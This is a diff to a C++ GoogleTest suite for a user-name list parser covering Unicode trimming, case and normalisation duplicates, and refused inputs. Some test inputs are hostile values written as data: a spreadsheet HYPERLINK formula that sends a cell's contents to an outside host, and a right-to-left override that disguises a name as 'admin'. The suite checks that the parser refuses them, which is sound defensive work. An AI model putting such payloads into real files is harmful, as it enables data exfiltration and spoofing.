@@ -212,6 +212,7 @@ struct NameCase {
   std::vector<std::string> names;  // empty with a line: refused
   std::size_t line;
   UserNameError::Reason reason;
+  std::size_t firstLine = 0;  // for kTwice
 };
 
 void PrintTo(const NameCase& c, std::ostream* os) { *os << c.name; }
@@ -230,6 +231,7 @@ TEST_P(UserListTest, ReadsOrRefusesWithTheLine) {
   } catch (const UserNameError& e) {
     EXPECT_EQ(e.line(), c.line);
     EXPECT_EQ(e.reason(), c.reason);
+    EXPECT_EQ(e.firstLine(), c.firstLine);
   }
 }
 
@@ -241,7 +243,7 @@ INSTANTIATE_TEST_SUITE_P(
     Names, UserListTest,
     ::testing::Values(
         NameCase{"Plain", "alice\nbob\n", kCsv, {"alice", "bob"}, 0, {}},
-        NameCase{"BlankLinesAndCrlf", "\n alice\r\n\t \r\nbob", kCsv, {" alice", "bob"}, 0, {}},
+        NameCase{"BlankLinesAndCrlf", "\n alice\r\n\t \r\nbob", kCsv, {"alice", "bob"}, 0, {}},
         NameCase{"Utf8", "карл\n五\n", kChpasswd, {"карл", "五"}, 0, {}},
         NameCase{"CommaAndQuoteInCsv", "a,b\n\"c\"\n", kCsv, {"a,b", "\"c\""}, 0, {}},
         NameCase{"ColonInCsv", "a:b\n", kCsv, {"a:b"}, 0, {}},
@@ -252,7 +254,64 @@ INSTANTIATE_TEST_SUITE_P(
         NameCase{"C1Control", "a\xc2\x85\n", kCsv, {}, 1, Reason::kControl},
         NameCase{"CrInside", "a\rb\n", kChpasswd, {}, 1, Reason::kControl},
         NameCase{"NotUtf8", "ok\n\xff\n", kCsv, {}, 2, Reason::kNotUtf8},
-        NameCase{"Twice", "alice\nbob\n\nalice\n", kCsv, {}, 4, Reason::kTwice}),
+        NameCase{"Twice", "alice\nbob\n\nalice\n", kCsv, {}, 4, Reason::kTwice, 1},
+        // A byte-order mark at the start is no part of the first name, and the lines keep
+        // their numbers.
+        NameCase{"ByteOrderMark", "\uFEFFalice\r\nbob\r\n", kChpasswd, {"alice", "bob"}, 0, {}},
+        NameCase{"ByteOrderMarkAlone", "\uFEFF", kCsv, {}, 0, {}},
+        NameCase{"ByteOrderMarkThenTwin", "\uFEFFalice\nalice\n", kCsv, {}, 2, Reason::kTwice, 1},
+        // Blanks at either end, Unicode's spaces among them; those inside stay.
+        NameCase{"Trimmed",
+                 " alice\t\n\u00A0bob\u2003\n\u3000карл \nAnn Lee\nAnn\u00A0Lee\n",
+                 kChpasswd,
+                 {"alice", "bob", "карл", "Ann Lee", "Ann\u00A0Lee"},
+                 0,
+                 {}},
+        NameCase{"AllBlanksIsBlankLine", "\u00A0 \t\u202F\r\nalice", kCsv, {"alice"}, 0, {}},
+        NameCase{"TrimmedTwin", "alice \nbob\n\u00A0alice\n", kCsv, {}, 3, Reason::kTwice, 1},
+        NameCase{"NotUtf8BesideBlanks", " \xc3 \n", kCsv, {}, 1, Reason::kNotUtf8},
+        // Line breaks and controls at the ends are no blanks but refused.
+        NameCase{"LineSeparatorAtEnd", "alice\u2028\n", kCsv, {}, 1, Reason::kBreaksText},
+        NameCase{"NextLineAtEnd", "alice\u0085\n", kCsv, {}, 1, Reason::kControl},
+        NameCase{"VerticalTabAtStart", "\valice\n", kCsv, {}, 1, Reason::kControl},
+        // One person to every directory: the same after NFC and full case folding.
+        NameCase{"CaseTwin", "Alice\nbob\nALICE\n", kCsv, {}, 3, Reason::kTwice, 1},
+        NameCase{
+            "NormalisationTwin", "x\ncaf\u00E9\ncafe\u0301\n", kChpasswd, {}, 3, Reason::kTwice, 2},
+        NameCase{
+            "CaseAndNormalisationTwin", "\u00C5sa\nA\u030ASA\n", kCsv, {}, 2, Reason::kTwice, 1},
+        NameCase{"FullFoldingTwin", "Stra\u00DFe\nSTRASSE\n", kCsv, {}, 2, Reason::kTwice, 1},
+        NameCase{"KeptAsGiven", "cafe\u0301\nALICE\n", kCsv, {"cafe\u0301", "ALICE"}, 0, {}},
+        // The same in every locale: a Turkish dotless i is another letter.
+        NameCase{"DotlessIApart", "I\n\u0131\n", kCsv, {"I", "\u0131"}, 0, {}},
+        NameCase{"RightToLeftOverride", "bob\u202Enimda\n", kCsv, {}, 1, Reason::kBreaksText},
+        NameCase{
+            "LeftToRightMarkFirst", "ok\n\u200Ealice\n", kChpasswd, {}, 2, Reason::kBreaksText},
+        NameCase{"IsolateInside", "a\u2066b\n", kCsv, {}, 1, Reason::kBreaksText},
+        NameCase{"ParagraphSeparatorInside", "a\u2029b\n", kChpasswd, {}, 1, Reason::kBreaksText},
+        // A CSV cell a spreadsheet would take for a formula.
+        NameCase{"HyperlinkFormulaInCsv",
+                 "alice\n=HYPERLINK(\"http://example.org/?x=\"&B2,\"click\")\n",
+                 kCsv,
+                 {},
+                 2,
+                 Reason::kFormula},
+        NameCase{"PlusInCsv", "+1\n", kCsv, {}, 1, Reason::kFormula},
+        NameCase{"MinusInCsv", "-2+3\n", kCsv, {}, 1, Reason::kFormula},
+        NameCase{"AtInCsv", "@SUM(A1)\n", kCsv, {}, 1, Reason::kFormula},
+        NameCase{"FormulaAfterBlanks", " \u00A0=1+1\n", kCsv, {}, 1, Reason::kFormula},
+        NameCase{"FormulaSignsInside",
+                 "a=b\nc-d\ne+f\ng@h\n",
+                 kCsv,
+                 {"a=b", "c-d", "e+f", "g@h"},
+                 0,
+                 {}},
+        NameCase{"FormulaSignsInChpasswd",
+                 "=a\n+b\n-c\n@d\n",
+                 kChpasswd,
+                 {"=a", "+b", "-c", "@d"},
+                 0,
+                 {}}),
     [](const auto& info) { return std::string(info.param.name); });
 
 TEST(UserListTest, RecordsInEachFormat) {
